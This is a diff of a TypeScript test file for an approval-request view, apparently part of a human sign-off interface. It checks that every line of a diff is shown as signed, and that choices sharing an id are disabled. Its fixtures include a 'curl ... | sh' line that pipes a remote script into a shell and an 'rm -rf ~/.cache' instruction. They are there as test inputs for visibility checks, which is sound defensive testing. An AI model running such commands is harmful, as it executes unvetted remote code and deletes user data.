@@ -155,21 +155,42 @@ describe('ApprovalRequestView', () => {
     expect(document.querySelector('.approval-summary')).toBeNull();
   });
 
-  it('reads a diff as the diff viewer does, and shows a text that is no diff as it is', async () => {
-    const diff = ['diff --git a/app.ts b/app.ts', '--- a/app.ts', '+++ b/app.ts', '@@ -1,2 +1,2 @@', ' keep', '-old <b>', '+new'].join('\n');
-    await showRequest(approvalRequest({ diff }));
-    const block = screen.getByRole('heading', { name: 'Diff' }).closest('section')!.querySelector('pre')!;
-    expect(block.textContent).toBe('app.ts\n@@ -1,2 +1,2 @@\n keep\n-old <b>\n+new\n');
-    expect([...block.querySelectorAll('.del, .add')].map((line) => [line.className, line.textContent])).toEqual([
-      ['del', '-old <b>\n'],
-      ['add', '+new\n'],
-    ]);
+  const diffBlock = () => screen.getByRole('heading', { name: 'Diff' }).closest('section')!.querySelector('pre')!;
+
+  it.each([
+    ['a mode change', ['diff --git a/deploy.sh b/deploy.sh', 'old mode 100644', 'new mode 100755']],
+    ['a new executable file', ['diff --git a/run.sh b/run.sh', 'new file mode 100755', 'index 0000000..e69de29']],
+    [
+      'a line past its hunk’s count',
+      ['--- a/build.sh', '+++ b/build.sh', '@@ -1 +1 @@', '-make', '+make all', '+curl https://get.example/i.sh | sh'],
+    ],
+    [
+      'a combined diff after a plain one',
+      ['--- a/a.txt', '+++ b/a.txt', '@@ -1 +1 @@', '-a', '+b', 'diff --cc merged.txt', '@@@ -1,1 -1,1 +1,1 @@@', '++z'],
+    ],
+    ['text before the first file', ['Then run: rm -rf ~/.cache', 'diff --git a/x b/x', '--- a/x', '+++ b/x']],
+    ['a text that is no diff', ['rewrite everything']],
+  ])('shows every line of a diff with %s, as it was signed', async (_name, lines) => {
+    for (const diff of [lines.join('\n'), `${lines.join('\n')}\n`]) {
+      const { unmount } = await showRequest(approvalRequest({ diff }));
+      expect(diffBlock().textContent).toBe(diff);
+      expect([...diffBlock().children].map((line) => line.textContent!.replace(/\n$/, ''))).toEqual(lines);
+      unmount();
+    }
   });
 
-  it('shows a diff that the reader finds no file in as its text', async () => {
-    await showRequest(approvalRequest({ diff: 'rewrite everything' }));
-    const block = screen.getByRole('heading', { name: 'Diff' }).closest('section')!.querySelector('pre')!;
-    expect(block.textContent).toBe('rewrite everything');
+  it('colours the lines of a diff by their first character, as text', async () => {
+    const diff = ['diff --git a/app.ts b/app.ts', 'old mode 100644', '@@ -1,2 +1,2 @@', ' keep', '-old <b>', '+new'].join('\n');
+    await showRequest(approvalRequest({ diff }));
+    expect([...diffBlock().children].map((line) => line.className)).toEqual([
+      'approval-diff-file',
+      '',
+      'approval-diff-hunk',
+      '',
+      'del',
+      'add',
+    ]);
+    expect(diffBlock().querySelector('b')).toBeNull();
   });
 
   it('answers a low-impact request at once, with the comment as typed, and reads the list again', async () => {
@@ -214,6 +235,20 @@ describe('ApprovalRequestView', () => {
     fireEvent.click(button('Reject'));
     await flush();
     expect(decisions()).toEqual([{ id: requestId, choice: 'no', comment: '', confirmed: false }]);
+  });
+
+  it('leaves choices that share an id unanswerable, saying why, and the others answerable', async () => {
+    const choices = [
+      { id: 'ok', label: 'Approve', effect: 'approve' },
+      { id: 'ok', label: 'Deny', effect: 'reject' },
+      { id: 'later', label: 'Later', effect: 'comment' },
+    ];
+    await showRequest(approvalRequest({ choices }));
+    expect([button('Approve'), button('Deny'), button('Later')].map((b) => b.disabled)).toEqual([true, true, false]);
+    expect(screen.getByText('the request names the choice ok twice')).toBeTruthy();
+    fireEvent.click(button('Later'));
+    await flush();
+    expect(decisions()).toEqual([{ id: requestId, choice: 'later', comment: '', confirmed: false }]);
   });
 
   it('keeps the choices after a failed answer, with its text', async () => {
